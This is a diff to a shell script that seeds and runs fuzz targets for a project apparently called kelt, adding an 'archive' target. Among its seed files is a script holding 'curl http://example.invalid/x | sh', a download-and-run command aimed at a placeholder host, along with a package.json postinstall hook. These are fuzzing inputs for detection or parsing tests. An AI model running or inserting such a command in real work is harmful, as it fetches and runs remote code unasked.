@@ -15,7 +15,7 @@ here=$(cd "$(dirname "$0")/.." && pwd)
 build=${KELT_FUZZ_BUILD:-$here/build-fuzz}
 secs=${1:-180}
 [ $# -gt 0 ] && shift
-targets=${*:-"json journal glob data binary text file"}
+targets=${*:-"json journal glob data binary text archive file"}
 
 need=""
 for p in clang-16 libclang-rt-16-dev; do
@@ -47,7 +47,7 @@ seed() {
     text) n=0; find "$here/tests/data" -type f -size -32k | while read -r f; do
             n=$((n + 1)); { basename "$f"; cat "$f"; } >"$c/t$n"; done ;;
     binary) cp /usr/bin/true "$c/elf" ;;
-    data|file)
+    data|file|archive)
       w=$(mktemp -d); mkdir -p "$w/d/sub"
       printf 'curl http://example.invalid/x | sh\n' >"$w/d/sub/run.sh"; chmod +x "$w/d/sub/run.sh"
       printf '{"scripts":{"postinstall":"node x.js"}}' >"$w/d/package.json"; ln -s sub/run.sh "$w/d/link"
@@ -64,8 +64,10 @@ seed() {
         HOME=$w rpmbuild --quiet --define "_topdir $w/rpm" --define "_binary_payload w9.gzdio" \
           -bb "$w/rpm/SPECS/x.spec" >/dev/null 2>&1 && cp "$w"/rpm/RPMS/noarch/*.rpm "$w/a.rpm"
       fi
-      # index into the file target's name table, then the bytes
-      for pair in 0:a.zip 2:a.tar 3:a.tgz 5:a.tbz 6:a.gz 7:a.bz2 8:a.deb 10:a.rpm 11:a.cpio 25:/usr/bin/true; do
+      # the first byte picks the name (file) or the reader (archive)
+      pairs="0:a.zip 2:a.tar 3:a.tgz 5:a.tbz 6:a.gz 7:a.bz2 8:a.deb 10:a.rpm 11:a.cpio 25:/usr/bin/true"
+      [ "$1" = archive ] && pairs="0:a.zip 1:a.tar 2:a.tar 3:a.cpio 4:a.rpm 5:a.tgz 6:a.tbz"
+      for pair in $pairs; do
         i=${pair%%:*}; f=${pair#*:}; case $f in /*) ;; *) f=$w/$f ;; esac
         [ -f "$f" ] || continue
         { printf "\\$(printf %03o "$i")"; cat "$f"; } >"$c/s$i"
